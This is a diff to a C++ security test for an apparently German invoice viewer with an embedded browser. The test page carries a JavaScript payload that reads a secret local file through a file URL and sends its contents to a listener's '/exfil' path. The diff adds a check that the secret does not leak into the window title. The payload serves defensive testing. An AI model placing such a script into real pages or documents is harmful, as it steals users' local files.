@@ -35,7 +35,7 @@ std::string HostileRendering(const std::filesystem::path& secret, int port) {
     const std::string steal =
         "(function(){var t='nichts';try{var r=new XMLHttpRequest();r.open('GET','" +
         belegwart::workflow::FileUrlFromPath(secret) +
-        "',false);r.send();t=r.responseText;}catch(e){t='verweigert';}location.href=" + out +
+        "',false);r.send();t=r.responseText;}catch(e){t='verweigert';}document.title=t;location.href=" + out +
         "/exfil?'+encodeURIComponent(t);})()";
     return "<!DOCTYPE html>\n<html><head><meta charset=\"UTF-8\"><title>Rechnung</title></head><body>"
            "<script src='xrechnung-viewer.js'></script>"
@@ -75,6 +75,8 @@ protected:
         Click(w->EdgeBrowser2, "oeffnen");
         Click(w->EdgeBrowser2, "skript");
         EXPECT_EQ(listener.requests(), 0);
+        EXPECT_FALSE(w->EdgeBrowser2->title().contains(QStringLiteral("GEHEIM")))
+            << w->EdgeBrowser2->title().toStdString();
         EXPECT_TRUE(w.questions.isEmpty()) << w.questions.join(QLatin1Char('|')).toStdString();
         EXPECT_TRUE(w.openedUrls.isEmpty());
     }
